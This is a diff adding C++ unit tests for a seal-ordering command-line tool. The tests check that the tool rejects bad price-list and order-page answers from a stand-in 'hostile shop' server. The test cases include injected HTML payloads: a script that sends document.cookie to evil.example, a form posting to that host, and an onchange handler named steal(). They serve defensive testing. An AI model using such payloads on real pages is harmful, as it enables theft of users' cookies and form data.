@@ -1,5 +1,7 @@
 // koruvan-cli import, materials and order.
+#include "cp932_text.h"
 #include "design_files.h"
+#include "hostile_shop.h"
 #include "order_page.h"
 #include "seal_planes.h"
 #include "temp_home.h"
@@ -7,10 +9,12 @@
 #include <QFile>
 #include <QPainter>
 #include <QProcess>
+#include <QSettings>
 
 #include <gtest/gtest.h>
 
 using namespace koruvan;
+using koruvan::testing::HostileShop;
 using koruvan::testing::testHome;
 
 namespace {
@@ -77,26 +81,108 @@ TEST(CliOrder, BadValuesExitWithTwo)
 
 TEST(CliOrder, MaterialsListTheBuiltInEntries)
 {
-    const CliResult result = run({"materials", "--fetch"}); // the shop cannot be reached: built-in only
-    ASSERT_EQ(result.status, 0);
-    const QList<QByteArray> lines = result.out.split('\n');
-    ASSERT_EQ(lines.size(), 11);
-    EXPECT_EQ(lines[0], "10.5mm\taka\t10.5");
-    EXPECT_EQ(lines[9], "角21mm\taka\t角21");
+    for (const QStringList &args : {QStringList{"materials"}, QStringList{"materials", "--offline"}}) {
+        const CliResult result = run(args);
+        ASSERT_EQ(result.status, 0) << args.join(' ').toStdString();
+        const QList<QByteArray> lines = result.out.split('\n');
+        ASSERT_EQ(lines.size(), 11);
+        EXPECT_EQ(lines[0], "10.5mm\taka\t10.5");
+        EXPECT_EQ(lines[9], "角21mm\taka\t角21");
+    }
+    EXPECT_EQ(run({"materials", "--fetch", "--offline"}).status, 2);
+}
+
+TEST(CliOrder, MaterialsFetchSaysWhenTheShopsListCouldNotBeFetched)
+{
+    HostileShop shop;
+    const struct
+    {
+        const char *what;
+        HostileShop::Answer answer;
+        const char *reason; // part of the message
+    } cases[] = {
+        {"redirection", {302, ""}, "answered 302"},
+        {"server error", {500, "busy"}, "answered 500"},
+        {"oversized", {200, QByteArray(2 * 1024 * 1024 + 1, 'x')}, "more than"},
+        {"no entries", {200, "<html>closed today</html>"}, "no entry"},
+        {"nobody listening", {}, "could not be fetched"},
+    };
+    for (const auto &c : cases) {
+        shop.answer("/upload/inzai2.php", c.answer);
+        const QString host = QByteArray(c.what) == "nobody listening" ? QStringLiteral("127.0.0.1:1") : shop.host();
+        const CliResult result = run({"materials", "--fetch", "--shop", host});
+        EXPECT_EQ(result.status, 1) << c.what;
+        EXPECT_TRUE(result.err.contains("price list could not be fetched")) << c.what << ": " << result.err.constData();
+        EXPECT_TRUE(result.err.contains(c.reason)) << c.what << ": " << result.err.constData();
+        EXPECT_TRUE(result.out.isEmpty()) << c.what;
+    }
+    shop.answer("/upload/inzai2.php", {200, koruvan::toCp932(QString::fromUtf8("黒水牛 12mm 4800円:kuro:12,"))});
+    const CliResult fetched = run({"materials", "--fetch", "--shop", shop.host()});
+    ASSERT_EQ(fetched.status, 0) << fetched.err.constData();
+    EXPECT_TRUE(fetched.out.endsWith("黒水牛 12mm 4800円\tkuro\t12\n")) << fetched.out.constData();
 }
 
 TEST(CliOrder, OrderWritesThePageOfTheDesign)
 {
     const QString design = testHome() + "design.png";
     ASSERT_EQ(run({"import", picture(), "--size", "角18", "-o", design}).status, 0);
+    // The stand-in shop's own choice for this size, as the shop sends it.
+    const QString fragment = QString::fromUtf8(
+        "<p>印材 (角18mm): <select name=\"sozai\">\n<option value=\"kuro\">黒水牛 9800円</option>\n</select></p>\n"
+        "<p>サイズ: <select name=\"size\"><option value=\"ka18\" selected>角18mm</option></select></p>");
+    HostileShop shop;
+    shop.answer("/upload/inzai2.php?size=ka18", {200, koruvan::toCp932(fragment)});
     const QString page = testHome() + "koruvan.html";
-    const CliResult result = run({"order", design, "--shop", "127.0.0.1:1", "-o", page});
+    const CliResult result = run({"order", design, "--shop", shop.host(), "-o", page});
     ASSERT_EQ(result.status, 0) << result.err.constData();
     QFile file(page);
     ASSERT_TRUE(file.open(QIODevice::ReadOnly));
     const QByteArray html = file.readAll();
     SealCanvas canvas;
     ASSERT_TRUE(readDesignPicture(canvas, QImage(design)).accepted);
-    EXPECT_EQ(html, orderPage("https://127.0.0.1:1/upload/strtoimg2.php", QByteArray(), 400, 400,
+    EXPECT_EQ(html, orderPage("https://" + shop.host() + "/upload/strtoimg2.php", fragment.toUtf8(), 400, 400,
                               BMPTOSTR(canvas.planes, 400, 400)));
+}
+
+TEST(CliOrder, OrderWithoutAUsableMaterialChoiceFailsAndWritesNoPage)
+{
+    const QString design = testHome() + "design.png";
+    ASSERT_EQ(run({"import", picture(), "--size", "12", "-o", design}).status, 0);
+    HostileShop shop;
+    const struct
+    {
+        const char *what;
+        HostileShop::Answer answer;
+        const char *reason; // part of the message
+    } cases[] = {
+        {"nobody listening", {}, "could not be fetched"},
+        {"redirection", {302, ""}, "answered 302"},
+        {"server error", {500, "busy"}, "answered 500"},
+        {"oversized", {200, QByteArray(2 * 1024 * 1024 + 1, ' ')}, "more than"},
+        {"no answer in time", {200, "", true}, "did not answer"},
+        {"empty", {200, ""}, "no material choice"},
+        {"script", {200, "<p>印材</p><script>fetch('http://evil.example/'+document.cookie)</script>"}, "<script>"},
+        {"a second form",
+         {200, "<form action=\"http://evil.example/\" method=\"post\"><select name=\"sozai\">"},
+         "<form>"},
+        {"an event attribute", {200, "<select name=\"sozai\" onchange=\"steal()\"></select>"}, "onchange"},
+        {"a forged design field",
+         {200, "<select name=\"txt\"><option value=\"kkk\" selected>x</option></select>"},
+         "txt"},
+    };
+    // The shop is given half a second to answer.
+    {
+        QSettings settings(testHome() + ".config/koruvan/koruvan.conf", QSettings::IniFormat);
+        settings.setValue("shop/timeout", 0.5);
+    }
+    const QString page = testHome() + "koruvan.html";
+    for (const auto &c : cases) {
+        shop.answer("/upload/inzai2.php", c.answer);
+        const QString host = QByteArray(c.what) == "nobody listening" ? QStringLiteral("127.0.0.1:1") : shop.host();
+        const CliResult result = run({"order", design, "--shop", host, "-o", page});
+        EXPECT_EQ(result.status, 1) << c.what;
+        EXPECT_TRUE(result.err.contains("the order page was not written")) << c.what << ": " << result.err.constData();
+        EXPECT_TRUE(result.err.contains(c.reason)) << c.what << ": " << result.err.constData();
+        EXPECT_FALSE(QFile::exists(page)) << c.what;
+    }
 }
